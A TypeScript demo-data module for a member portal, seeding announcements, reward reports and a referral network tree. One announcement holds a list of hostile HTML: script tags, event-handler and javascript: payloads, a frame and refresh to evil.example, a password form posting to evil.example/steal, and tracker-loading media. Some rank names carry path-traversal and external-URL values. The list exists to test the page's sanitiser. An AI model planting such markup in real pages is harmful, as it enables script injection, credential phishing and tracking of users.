// The home area's demo data: announcements, reward switches and reports, the network tree; and each member's reads.
import type { WireOf } from '#/core/net/endpoint';
import type { homeEndpoints } from '#/features/home/endpoints';
import { generatedDateTime } from '../listSwitches';
import { areaData } from './area';

type Endpoints = typeof homeEndpoints;

export interface AnnouncementTranslation {
  languageId: number;
  title: string;
  content: string;
}

export interface DemoAnnouncement {
  id: number | null;
  isActive: boolean;
  createdAt: string | null;
  startAt: string | null;
  endAt: string | null;
  translations: AnnouncementTranslation[];
}

/**
 * Every trick the announcement sanitiser must take out: script, event attributes, script links, frame, form, overlay,
 * and media and style that would load a tracker by themselves.
 */
export const HOSTILE_CONTENT = [
  '<p>Please read this <b>important</b> notice.</p>',
  '<script>window.__hostile = "script"; document.title = "hacked";</script>',
  '<img src="x" onerror="window.__hostile = \'onerror\'">',
  '<a href="javascript:window.__hostile=\'link\'" data-testid="hostile-js-link">Claim your bonus</a>',
  '<a href="https://veltrano.example/news" data-testid="hostile-web-link">Read more</a>',
  '<iframe src="https://evil.example/" title="frame"></iframe>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="Password"><button>Send</button></form>',
  '<div style="position:fixed;inset:0;background:red;z-index:99999" data-testid="hostile-overlay">Fixed overlay</div>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<svg onload="window.__hostile=\'svg\'"></svg>',
  '<video width="1" height="1" poster="https://tracker.example/poster.png" src="https://tracker.example/v.mp4">',
  '<source src="https://tracker.example/v.webm"><track default src="https://tracker.example/t.vtt"></video>',
  '<audio src="https://tracker.example/a.mp3" preload="auto"></audio>',
  '<table background="https://tracker.example/t.png"><tr><td background="//tracker.example/td.png"',
  ' style="background:url(https://tracker.example/bg.png);list-style-image:url(https://tracker.example/l.png)">Signed, the team</td></tr></table>',
].join('');

const en = 1;
const zhCN = 2;
const ja = 4;

function everyLanguage(title: (id: number) => string, content: (id: number) => string): AnnouncementTranslation[] {
  return [1, 2, 3, 4, 5, 6, 7, 8, 9].map((languageId) => ({ languageId, title: title(languageId), content: content(languageId) }));
}

const jaTitles: Record<number, string> = { [ja]: '土曜日のメンテナンスのお知らせ', [zhCN]: '周六系统维护' };

export function seedAnnouncements(): DemoAnnouncement[] {
  return [
    {
      id: 501,
      isActive: true,
      createdAt: '2024-06-20T08:00:00',
      startAt: '2024-06-20T00:00:00',
      endAt: '2099-12-31T00:00:00',
      translations: everyLanguage(
        (l) => jaTitles[l] ?? 'Scheduled maintenance on Saturday',
        () => '<p>The portal is offline on <b>Saturday 02:00-04:00</b> (UTC).</p><ul><li>Wallets</li><li>Reports</li></ul>',
      ),
    },
    {
      id: 502,
      isActive: true,
      createdAt: '2024-06-18T10:30:00',
      startAt: '2024-06-18T00:00:00',
      endAt: '2099-12-31T00:00:00',
      // No Japanese text: a member reading in Japanese sees an empty detail.
      translations: everyLanguage(
        () => 'New profit-sharing package',
        () => '<p>A new managed-fund package is open for subscription. <a href="https://veltrano.example/packages">Details</a></p>',
      ).filter((t) => t.languageId !== ja),
    },
    {
      id: 503,
      isActive: true,
      createdAt: '2024-06-15T09:00:00',
      startAt: null,
      endAt: null,
      translations: everyLanguage(
        () => 'Security reminder',
        () => HOSTILE_CONTENT,
      ),
    },
    {
      id: 504,
      isActive: false,
      createdAt: '2024-05-02T12:00:00',
      startAt: null,
      endAt: null,
      translations: everyLanguage(
        () => 'Welcome to the member portal, a title long enough to need more than two lines on a phone held upright',
        () => '<p>Thank you for joining Veltrano.</p>',
      ),
    },
    {
      id: null,
      isActive: false,
      createdAt: null,
      startAt: null,
      endAt: null,
      translations: [{ languageId: en, title: '', content: '<p>Untitled</p>' }],
    },
  ];
}

/** `count` past announcements, newest first, in every language; every fifth title runs past two lines. */
export function generatedAnnouncements(count: number): DemoAnnouncement[] {
  return Array.from({ length: count }, (_, i) => {
    const number = count - i;
    const title =
      i % 5 === 4 ? `Notice ${number}: a title long enough to need more than two lines on a phone held upright` : `Notice ${number}`;
    return {
      id: 10_000 + number,
      isActive: false,
      createdAt: generatedDateTime(i),
      startAt: null,
      endAt: null,
      translations: everyLanguage(
        () => title,
        () => `<p>Notice ${number}.</p>`,
      ),
    };
  });
}

/** Announcements each seeded member has already read. */
const SEEDED_READS: ReadonlyMap<number, readonly number[]> = new Map([[1001, [504]]]);

/** The five reward switches as the control call answers them. */
export type RewardControl = WireOf<Endpoints['rewardControl']>;

export const DEFAULT_REWARD_CONTROL: RewardControl = {
  isProfitSharing: true,
  isTradeRebate: true,
  isCommissionRebate: true,
  isCommunityRebate: true,
  isLevelBasedReward: true,
};

/** The report calls, each named by its rows key. */
export type ReportKey = 'profitSharingList' | 'tradeRebateList' | 'commissionRebateList' | 'communityRebateList' | 'levelBasedRewardList';

/** Each report's reply as the back end writes it. */
export type ReportReplies = { [K in ReportKey]: WireOf<Endpoints[K]> };

function generatedRows<R>(count: number, row: (common: { createdAt: string; amount: number }, i: number) => R): R[] {
  return Array.from({ length: count }, (_, i) => row({ createdAt: generatedDateTime(i), amount: 10 + (i % 40) * 2.5 }, i));
}

const ranks = ['Silver', 'Gold', 'Platinum'];

function memberRewardRows(count: number) {
  return generatedRows(count, (common, i) => ({
    ...common,
    fromMemberUsername: `member_${i % 97}`,
    rankId: 1 + (i % 3),
    rankName: ranks[i % 3]!,
    rate: 2,
  }));
}

/** A report's reply with `count` rows of its kind in place of the seeded ones, newest first. */
export const withGeneratedRows: { [K in ReportKey]: (reply: ReportReplies[K], count: number) => ReportReplies[K] } = {
  profitSharingList: (reply, count) => ({
    ...reply,
    profitSharingList: generatedRows(count, (common, i) => ({
      ...common,
      fundAmount: 10_000,
      returnRate: i % 2 === 0 ? 5 : 5.25,
      remark: i % 3 === 0 ? null : `Month ${i}`,
    })),
  }),
  tradeRebateList: (reply, count) => ({
    ...reply,
    tradeRebateList: generatedRows(count, (common, i) => ({ ...common, fundAmount: 5000, rate: 0.5, volume: 1234.5 + i })),
  }),
  commissionRebateList: (reply, count) => ({
    ...reply,
    commissionRebateList: generatedRows(count, (common, i) => ({
      ...common,
      fromMemberUsername: `member_${i % 97}`,
      fundAmount: 2500,
      volume: 7,
      rate: 1.5,
      level: 1 + (i % 3),
    })),
  }),
  communityRebateList: (reply, count) => ({ ...reply, communityRebateList: memberRewardRows(count) }),
  levelBasedRewardList: (reply, count) => ({ ...reply, levelBasedRewardList: memberRewardRows(count) }),
};

/** The five reports of a member: rows, totals and today's amounts (one today 0, one total null). */
export function seedReports(): ReportReplies {
  return {
    profitSharingList: {
      profitSharingList: [
        { createdAt: '2024-03-05T14:07:00', fundAmount: 10000, returnRate: 5.25, amount: 525, remark: 'March' },
        { createdAt: '2024-02-05T14:07:00', fundAmount: 10000, returnRate: 5, amount: 500, remark: null },
        { createdAt: '2024-01-05T14:07:00', fundAmount: 9000, returnRate: 5, amount: null, remark: 'Pending' },
      ],
      totalProfitSharingAmount: 1025,
      todayProfitSharingAmount: 12.5,
    },
    tradeRebateList: {
      tradeRebateList: [{ createdAt: '2024-03-04T09:30:00', fundAmount: 5000, rate: 0.5, volume: 1234.5, amount: 61.73 }],
      totalTradeRebateAmount: 310.2,
      todayTradeRebateAmount: 0,
    },
    commissionRebateList: {
      commissionRebateList: [
        {
          createdAt: '2024-03-03T18:45:00',
          fromMemberUsername: 'lina_w',
          fundAmount: 2500,
          volume: 7,
          rate: 1.5,
          level: 2.0,
          amount: 37.5,
        },
        { createdAt: '2024-03-02T18:45:00', fromMemberUsername: 'omar_k', fundAmount: 1200, volume: 3.7, rate: 1, level: 1, amount: 12 },
      ],
      totalCommissionRebateAmount: null,
      todayCommissionRebateAmount: 3.25,
    },
    communityRebateList: {
      communityRebateList: [
        { createdAt: '2024-03-01T08:00:00', fromMemberUsername: 'lina_w', rankId: 2, rankName: 'Silver', rate: 2, amount: 48 },
      ],
      totalCommunityRebateAmount: 96,
      todayCommunityRebateAmount: 8,
    },
    levelBasedRewardList: {
      levelBasedRewardList: [],
      totalLevelBasedRewardAmount: 0,
      todayLevelBasedRewardAmount: null,
    },
  };
}

/** One member of the network as the back end answers it (19 keys). */
export interface NetworkRecord {
  id: number;
  username: string;
  referrerId: number | null;
  rankId: number;
  rankName: string | null;
  totalSubscriptionAmount: number;
  personalSales: number | null;
  personalExternalFund: number;
  directSales: number;
  directExternalFund: number;
  groupSales: number | null;
  groupExternalFund: number;
  allChildCount: number | null;
  createdAt: string;
  totalProfit: number;
  totalTradeRebate: number;
  totalCommissionRebate: number;
  totalCommunityRebate: number;
  totalLevelBasedReward: number;
}

function networkRecord(
  id: number,
  username: string,
  referrerId: number | null,
  rankName: string | null,
  figures: { groupSales?: number | null; personalSales?: number | null; children?: number | 'absent' } = {},
): NetworkRecord {
  const record: NetworkRecord = {
    id,
    username,
    referrerId,
    rankId: rankName === 'Gold' ? 3 : rankName === 'Silver' ? 2 : 1,
    rankName,
    totalSubscriptionAmount: 1000 + (id % 7) * 250.5,
    personalSales: figures.personalSales === undefined ? 500 : figures.personalSales,
    personalExternalFund: 0,
    directSales: 2000 + (id % 5) * 100,
    directExternalFund: 0,
    groupSales: figures.groupSales === undefined ? 1000 : figures.groupSales,
    groupExternalFund: 0,
    createdAt: '2024-0' + (1 + (id % 9)) + '-1' + (id % 10) + 'T10:0' + (id % 10) + ':00',
    totalProfit: 0,
    totalTradeRebate: 0,
    totalCommissionRebate: 0,
    totalCommunityRebate: 0,
    totalLevelBasedReward: 0,
    allChildCount: figures.children === 'absent' ? null : (figures.children ?? 0),
  };
  return record;
}

/**
 * demo_bound's tree, three levels deep: allChildCount 0, null and positive; ranks "Normal", "NORMAL" and hostile
 * names; the big-network scenario adds a level of 5,000 below demo_bound.
 */
export function seedNetwork(isBig: boolean): NetworkRecord[] {
  const tree = [
    networkRecord(1000, 'veltrano_hq', null, 'Diamond', { groupSales: 900000, children: 1 }),
    networkRecord(1001, 'demo_bound', 1000, 'Gold', { groupSales: 52000, personalSales: 10000, children: isBig ? 5004 : 4 }),
    networkRecord(1002, 'demo_unbound', 1001, 'Normal', { groupSales: 100, personalSales: null, children: 2 }),
    networkRecord(1003, 'demo_forced', 1001, 'Silver', { groupSales: 20000, personalSales: 2500.75, children: 1 }),
    networkRecord(3001, 'lina_w', 1001, 'NORMAL', { groupSales: 5, personalSales: 0, children: 'absent' }),
    networkRecord(3002, 'omar_k', 1001, '../icons/lock', { groupSales: 10, personalSales: 0, children: 0 }),
    networkRecord(3101, 'Bob_Tan', 1002, 'https://evil.example/badge.png', { groupSales: 40, children: 1 }),
    networkRecord(3102, 'xabx', 1002, 'Gold.png', { groupSales: 30, children: 0 }),
    networkRecord(3201, 'mia_chen', 1003, 'Member', { groupSales: 50, children: 0 }),
    networkRecord(3301, 'zoe_lim', 3101, 'Silver', { groupSales: 12, children: 0 }),
  ];
  if (isBig) {
    for (let i = 0; i < 5000; i++) {
      tree.push(
        networkRecord(100000 + i, `member_${String(i).padStart(4, '0')}`, 1001, i % 3 === 0 ? 'Normal' : 'Member', {
          groupSales: (i * 7919) % 100000,
          personalSales: i % 100,
          children: 0,
        }),
      );
    }
  }
  return tree;
}

/** What the tenant's members all see. */
export interface HomeData {
  announcements: DemoAnnouncement[];
  /** The switches every member gets (a reply off its shape goes through the replies switch). */
  rewardControl: RewardControl;
  reports: ReportReplies;
  network: NetworkRecord[];
}

export interface MemberHome {
  /** The announcements the member has marked read. */
  readIds: Set<number>;
}

export const homeData = areaData<HomeData, MemberHome>({
  tenant: (tenant) => ({
    announcements: seedAnnouncements(),
    rewardControl: { ...DEFAULT_REWARD_CONTROL },
    reports: seedReports(),
    network: seedNetwork(tenant.scenario.name === 'big-network'),
  }),
  member: (_tenant, memberId) => ({ readIds: new Set(SEEDED_READS.get(memberId)) }),
});
